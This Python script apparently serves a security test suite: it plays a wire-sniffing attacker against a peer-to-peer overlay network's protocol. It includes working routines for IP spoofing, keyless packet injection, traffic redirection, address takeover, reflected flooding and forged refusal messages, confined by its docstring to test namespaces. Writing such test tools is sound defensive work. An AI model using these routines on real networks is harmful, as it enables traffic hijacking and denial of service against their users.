#!/usr/bin/env python3
"""An outsider on the WAN side of the test network: it has never known the
group name. It watches the wire (its switch port sees every frame) and sends
datagrams with any source address it likes (raw sockets). Everything it
knows comes from what it saw: the group identifier, the router's address,
each member's public address, MAC and virtual address.

Usage (run inside the attacker's namespace, except `count`):
  attacker.py watch STATE SECONDS             learn the network from the wire, into STATE
  attacker.py inject STATE VICTIM_MAC COUNT PORT   keyless frames, spoofed from the router
  attacker.py redirect STATE VICTIM_MAC PEER_MAC SECONDS   forged path answers from our address
  attacker.py takeover STATE VICTIM_MAC PEER_MAC SECONDS   pulses claiming PEER's virtual address
  attacker.py flood STATE TARGET MACS SECONDS      pulses with many MACs "from" TARGET
  attacker.py answer STATE VICTIM_MAC              ReplyPulse from us and from the router's test port
  attacker.py stop STATE VICTIM_MAC quiet|raced    PulseRefused spoofed from the router
  attacker.py count ADDRESS PORT SECONDS           (victim side) datagrams that arrive there
Each word prints one result line that the test reads. Every loop is bounded
and every datagram goes to an address learned inside the test's namespaces.
"""
import json
import os
import random
import socket
import struct
import sys
import time

ETH_P_IP = 0x0800
PACKET_OUTGOING = 4

# Message type codes of the envelope.
DATA, ASK_CONNECTION, CONNECTION_ANSWER, REPLY_PULSE = 0, 1, 2, 4
CONNECTION_SUCCESS, LAN_CONNECTION_ANSWER, PULSE_REFUSED, NAT_TEST_PULSE, ROUTER_PULSE = 6, 8, 10, 13, 16
SYMMETRIC_NAT = 4


# ---------------------------------------------------------------------------
# The wire formats, as a node writes and reads them.

def text_field(data):
    return struct.pack("<i", len(data)) + data


def envelope(msg_type, group, payload=b"", cipherkey=b"", chan=0, domain=b""):
    """A version-2 envelope in a single, unsliced datagram."""
    body = (b"version" + struct.pack("<iB", 2, msg_type) + text_field(payload) +
            struct.pack("<I", group & 0xFFFFFFFF) + text_field(cipherkey) + struct.pack("<i", chan) +
            text_field(domain) + struct.pack("<I", group >> 32))
    return struct.pack(">HBBH", len(body) + 4, 0, 0, len(body)) + body


class Reader:
    def __init__(self, data):
        self.data, self.at = data, 0

    def take(self, n):
        if n < 0 or self.at + n > len(self.data):
            raise ValueError("short")
        part = self.data[self.at:self.at + n]
        self.at += n
        return part

    def num(self, fmt):
        return struct.unpack(fmt, self.take(struct.calcsize(fmt)))[0]

    def field(self):
        n = self.num("<i")
        return self.take(n) if n > 0 else b""


def parse_envelope(datagram):
    """(type, group, payload, cipherkey) of a single datagram, or None."""
    if len(datagram) < 6 or datagram[2] != 0 or datagram[3] != 0:
        return None
    r = Reader(datagram[6:])
    try:
        if r.take(7) != b"version" or r.num("<i") != 2:
            return None
        msg_type = r.num("<B")
        payload = r.field()
        low = r.num("<I")
        cipherkey = r.field()
        r.num("<i")
        r.field()
        high = r.num("<I")
    except (ValueError, struct.error):
        return None
    return msg_type, high << 32 | low, payload, cipherkey


def parse_record(payload):
    """The fields of a peer record this attacker uses, or None."""
    r = Reader(payload)
    try:
        if r.take(7) != b"version":
            return None
        r.num("<i")
        low = r.num("<I")
        r.field()  # UDPUrl
        ip = r.field().decode(errors="replace")
        r.num("<q"), r.num("<q"), r.field(), r.num("<B")
        for _ in range(max(0, min(r.num("<i"), 64))):
            r.field()
        r.num("<i")
        mask = r.num("<i")
        r.num("<B"), r.field()
        mac = r.field()
        r.num("<i"), r.num("<q")
        high = r.num("<I")
    except (ValueError, struct.error):
        return None
    return {"group": high << 32 | low, "ip": ip, "mask": mask, "mac": mac.hex(":")}


def peer_record(group, ip, mac, mask, peer_id):
    """A version-2 peer record (the node's byte form) with no key and no LAN address."""
    now = time.time()
    return (b"version" + struct.pack("<iI", 2, group & 0xFFFFFFFF) + text_field(b"") +
            text_field(ip.encode()) + struct.pack("<qq", int(now), 0) + text_field(b"") +
            struct.pack("<Bi", 0, 0) + struct.pack("<ii", 0, mask) + struct.pack("<B", 0) +
            text_field(peer_id.encode()) + text_field(mac) + struct.pack("<iq", 0, 0) +
            struct.pack("<Ii", group >> 32, 0) + text_field(b"") + struct.pack("<I", 0) + text_field(b""))


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack(f"!{len(data) // 2}H", data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def ipv4_udp(src, dst, sport, dport, payload):
    """An IPv4 packet carrying a UDP datagram (UDP checksum 0: none)."""
    udp = struct.pack("!HHHH", sport, dport, 8 + len(payload), 0) + payload
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), random.randrange(65536), 0, 64, 17, 0,
                         socket.inet_aton(src), socket.inet_aton(dst))
    header = header[:10] + struct.pack("!H", checksum(header)) + header[12:]
    return header + udp


def split_address(text):
    host, port = text.rsplit(":", 1)
    return host, int(port)


# ---------------------------------------------------------------------------
# The attacker's senses and hands.

def sniffer():
    sock = socket.socket(socket.AF_PACKET, socket.SOCK_DGRAM, socket.htons(ETH_P_IP))
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 8 << 20)
    sock.settimeout(0.2)
    return sock


def sniffed_udp(sock, until):
    """(source "ip:port", destination "ip:port", UDP payload) of IPv4 UDP
    packets that others sent, until the monotonic time `until`."""
    while time.monotonic() < until:
        try:
            packet, address = sock.recvfrom(65535)
        except socket.timeout:
            continue
        if address[2] == PACKET_OUTGOING or len(packet) < 28 or packet[0] >> 4 != 4 or packet[9] != 17:
            continue
        ihl = (packet[0] & 0x0F) * 4
        sport, dport = struct.unpack("!HH", packet[ihl:ihl + 4])
        yield (f"{socket.inet_ntoa(packet[12:16])}:{sport}", f"{socket.inet_ntoa(packet[16:20])}:{dport}",
               packet[ihl + 8:])


RAW = []


def spoof(source, destination, datagram):
    """Sends one UDP datagram with the source address we choose."""
    src, sport = split_address(source)
    dst, dport = split_address(destination)
    if not RAW:
        RAW.append(socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW))
    RAW[0].sendto(ipv4_udp(src, dst, sport, dport, datagram), (dst, 0))


class OwnSocket:
    """A UDP socket at the attacker's own address that counts the data
    packets (type 0) reaching it, by destination MAC."""

    def __init__(self):
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        self.sock.bind(("0.0.0.0", 0))
        self.sock.setblocking(False)
        self.frames = {}

    def send(self, destination, datagram):
        self.sock.sendto(datagram, split_address(destination))

    def drain(self):
        while True:
            try:
                datagram = self.sock.recv(65535)
            except BlockingIOError:
                return
            msg = parse_envelope(datagram)
            if msg and msg[0] == DATA and len(msg[2]) >= 6:
                mac = msg[2][:6].hex(":")
                self.frames[mac] = self.frames.get(mac, 0) + 1


def load(path):
    with open(path) as f:
        return json.load(f)


# ---------------------------------------------------------------------------
# The words.

def save(state, path):
    with open(path + ".new", "w") as f:
        json.dump(state, f, indent=1)
    os.replace(path + ".new", path)


def watch(state_path, seconds):
    """Watches the wire for SECONDS and keeps STATE up to date: the router is
    where pulses go; a pulse's record names the member's MAC, virtual address
    and group identifier, its source the member's public address; the time
    of each member's last pulse is kept too. Prints what it learned."""
    state = {"group": None, "router": None, "router_test": None, "members": {}}
    sock = sniffer()
    print("watching", flush=True)
    for src, dst, datagram in sniffed_udp(sock, time.monotonic() + seconds):
        msg = parse_envelope(datagram)
        if msg and msg[0] == NAT_TEST_PULSE and b"@" in msg[2]:
            state["router_test"] = dst  # a node's NAT-test pulse names its own key
        record = parse_record(msg[2]) if msg and msg[0] == ROUTER_PULSE else None
        if not record or not record["mac"]:
            continue
        state["router"] = dst
        state["group"] = record["group"]
        member = {"public": src, "ip": record["ip"], "mask": record["mask"]}
        if state["members"].get(record["mac"], {}).get("public") != src:
            print(f"member {record['mac']} virtual {record['ip']}/{record['mask']} public {src}, "
                  f"group identifier {record['group']}, router {dst}", flush=True)
        state["members"][record["mac"]] = dict(member, pulsed=time.time())
        save(state, state_path)
    return 0


def pulsed(state_path, mac):
    """When the watcher last saw MAC pulse (wall seconds), or 0."""
    try:
        return load(state_path)["members"][mac].get("pulsed", 0)
    except (OSError, ValueError, KeyError):
        return 0


def next_pulse(state_path, mac, limit):
    """Waits (bounded) for MAC's next pulse; its time, or None."""
    last = pulsed(state_path, mac)
    end = time.monotonic() + limit
    while time.monotonic() < end:
        now = pulsed(state_path, mac)
        if now != last:
            return now
        time.sleep(0.02)
    return None


def inject(state_path, victim_mac, count, port):
    """Data packets that no key made: an Ethernet frame to the victim whose
    IP packet is the attacker's own UDP datagram, sent as the 'ciphertext',
    from the router's address (which the victim's NAT lets in)."""
    s = load(state_path)
    victim = s["members"][victim_mac]
    other_mac, other = next((m, v) for m, v in s["members"].items() if m != victim_mac)
    sent = 0
    for i in range(count):
        # 20 bytes of clear IP header, then 32 bytes (two cipher blocks) that
        # are the UDP datagram we want the victim's system to receive.
        packet = ipv4_udp(other["ip"], victim["ip"], 40000, port, (b"ATTACK-%08d" % i).ljust(24, b"."))
        frame = bytes.fromhex(victim_mac.replace(":", "")) + bytes.fromhex(other_mac.replace(":", "")) + \
            b"\x08\x00" + packet
        spoof(s["router"], victim["public"], envelope(DATA, s["group"], frame))
        sent += 1
        if i % 50 == 49:
            time.sleep(0.02)  # no loss of our own making
    print(f"inject: sent {sent} keyless data packets to {victim['public']} as {s['router']}")
    return 0


def redirect(state_path, victim_mac, peer_mac, seconds):
    """LanConnectionAnswer, ConnectionAnswer and ConnectionSuccess naming the
    peer's MAC, from our own address, several times a second; counts the
    victim's frames for that peer that reach us instead."""
    s = load(state_path)
    victim = s["members"][victim_mac]
    own = OwnSocket()
    mac_text = peer_mac.encode()
    forged = [envelope(LAN_CONNECTION_ANSWER, 0, mac_text), envelope(CONNECTION_ANSWER, 0, mac_text),
              envelope(CONNECTION_SUCCESS, s["group"], mac_text)]
    end = time.monotonic() + seconds
    rounds = 0
    while time.monotonic() < end:
        for datagram in forged:
            own.send(victim["public"], datagram)
        rounds += 1
        time.sleep(0.2)
        own.drain()
    time.sleep(0.5)
    own.drain()
    print(f"redirect: sent {rounds * 3} forged path answers for {peer_mac}; "
          f"frames that reached the attacker: {own.frames.get(peer_mac, 0)}")
    return 0


def takeover(state_path, victim_mac, peer_mac, seconds):
    """Pulses to the router claiming the peer's virtual address under a MAC
    of our own (so with a key nobody vouched for); a changing field makes
    the router introduce the claim again every time. Counts the frames
    sealed for our MAC that reach us (directly or relayed by the router)."""
    s = load(state_path)
    peer = s["members"][peer_mac]
    fake_mac = bytes([0x02, 0xBA, 0xD0, 0x00, 0x00, 0x01])
    own = OwnSocket()
    end = time.monotonic() + seconds
    pulses = 0
    while time.monotonic() < end:
        record = peer_record(s["group"], peer["ip"], fake_mac, peer["mask"], f"claim-{pulses % 2}")
        own.send(s["router"], envelope(ROUTER_PULSE, 0, record))
        pulses += 1
        for _ in range(5):
            time.sleep(0.1)
            own.drain()
    time.sleep(0.5)
    own.drain()
    got = own.frames.get(fake_mac.hex(":"), 0)
    print(f"takeover: sent {pulses} pulses claiming {peer['ip']}; frames that reached the attacker: {got}")
    return 0


def flood(state_path, target, macs, seconds):
    """Pulses with many MACs, each spoofed from TARGET (a third party):
    counts the introductions the router then sends to TARGET, and the
    datagrams members send there, within the window."""
    s = load(state_path)
    sock = sniffer()
    members = list(s["members"].values())
    base_ip = members[0]["ip"].rsplit(".", 1)[0]
    taken = {m["ip"] for m in members}
    free = [f"{base_ip}.{n}" for n in range(100, 250) if f"{base_ip}.{n}" not in taken]
    start = time.monotonic()
    for i in range(min(macs, len(free))):
        ip = free[i]
        record = peer_record(s["group"], ip, bytes([0x02, 0xF1, 0x00, 0x00, 0x00, i]), members[0]["mask"],
                             "flood")
        spoof(target, s["router"], envelope(ROUTER_PULSE, 0, record))
    introductions = others = 0
    for src, dst, datagram in sniffed_udp(sock, start + seconds):
        if dst != target:
            continue
        msg = parse_envelope(datagram)
        # A long introduction travels in slices: its first slice counts it.
        first_slice = len(datagram) >= 6 and datagram[3] != 0 and datagram[3] & 0x0F == 1
        if src == s["router"] and (first_slice or (msg and msg[0] == ASK_CONNECTION)):
            introductions += 1
        elif src != s["router"]:
            others += 1
    print(f"flood: sent {macs} pulses with distinct MACs as {target}; within {seconds} s the router sent "
          f"{introductions} introductions there and members sent {others} datagrams there")
    return 0


def answer(state_path, victim_mac):
    """Pulse answers nobody asked for: one from our own address, one spoofed
    from the router's NAT-test port, each naming a made-up external address
    and a symmetric NAT."""
    s = load(state_path)
    victim = s["members"][victim_mac]
    own = OwnSocket()
    own.send(victim["public"], envelope(REPLY_PULSE, SYMMETRIC_NAT, b"192.0.2.99:999"))
    sent = 1
    if s.get("router_test"):
        spoof(s["router_test"], victim["public"], envelope(REPLY_PULSE, SYMMETRIC_NAT, b"192.0.2.98:998"))
        sent += 1
    print(f"answer: sent {sent} ReplyPulse to {victim['public']} (192.0.2.99:999 from our address, "
          f"192.0.2.98:998 as {s.get('router_test')})")
    return 0


# A node takes a refusal only within this long after its own pulse to that
# router; its pulses are 20 to 39 s apart.
REFUSAL_WINDOW = 5
QUIET_AFTER_PULSE = REFUSAL_WINDOW + 2
PULSE_GAP_MIN = 20


def stop(state_path, victim_mac, moment):
    """PulseRefused with the router's source address. MOMENT "quiet": when
    the victim has not pulsed for a while (an off-path attacker's odds);
    "raced": right after the victim's pulse, which the attacker watched."""
    s = load(state_path)
    victim = s["members"][victim_mac]
    if moment == "raced":
        if next_pulse(state_path, victim_mac, 45) is None:
            print("stop: no pulse of the victim seen within 45 s")
            return 1
    else:
        age = time.time() - pulsed(state_path, victim_mac)
        if age >= PULSE_GAP_MIN - 2:
            next_pulse(state_path, victim_mac, PULSE_GAP_MIN + 1)
            age = time.time() - pulsed(state_path, victim_mac)
        time.sleep(max(0.0, QUIET_AFTER_PULSE - age))
    age = time.time() - pulsed(state_path, victim_mac)
    for _ in range(3):
        spoof(s["router"], victim["public"], envelope(PULSE_REFUSED, 0, b"group refused"))
        time.sleep(0.05)
    print(f"stop: sent 3 PulseRefused to {victim['public']} as {s['router']}, "
          f"{age:.1f} s after the victim's last pulse")
    return 0


def count(address, port, seconds):
    """Victim side: prints how many datagrams reached ADDRESS:PORT, until
    SECONDS have passed or one that says "end" arrived."""
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4 << 20)
    sock.bind((address, port))
    sock.settimeout(0.2)
    print("listening", flush=True)
    got = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        try:
            datagram = sock.recv(65535)
        except socket.timeout:
            continue
        got += 1
        if datagram == b"end":
            break
    print(f"received {got}", flush=True)
    return 0


def main(argv):
    words = {
        "watch": (watch, [str, float]),
        "inject": (inject, [str, str, int, int]),
        "redirect": (redirect, [str, str, str, float]),
        "takeover": (takeover, [str, str, str, float]),
        "flood": (flood, [str, str, int, float]),
        "answer": (answer, [str, str]),
        "stop": (stop, [str, str, str]),
        "count": (count, [str, int, float]),
    }
    if len(argv) < 2 or argv[1] not in words or len(argv) - 2 != len(words[argv[1]][1]):
        print(__doc__, file=sys.stderr)
        return 2
    function, types = words[argv[1]]
    random.seed(os.getpid())
    return function(*(t(a) for t, a in zip(types, argv[2:])))


if __name__ == "__main__":
    sys.exit(main(sys.argv))
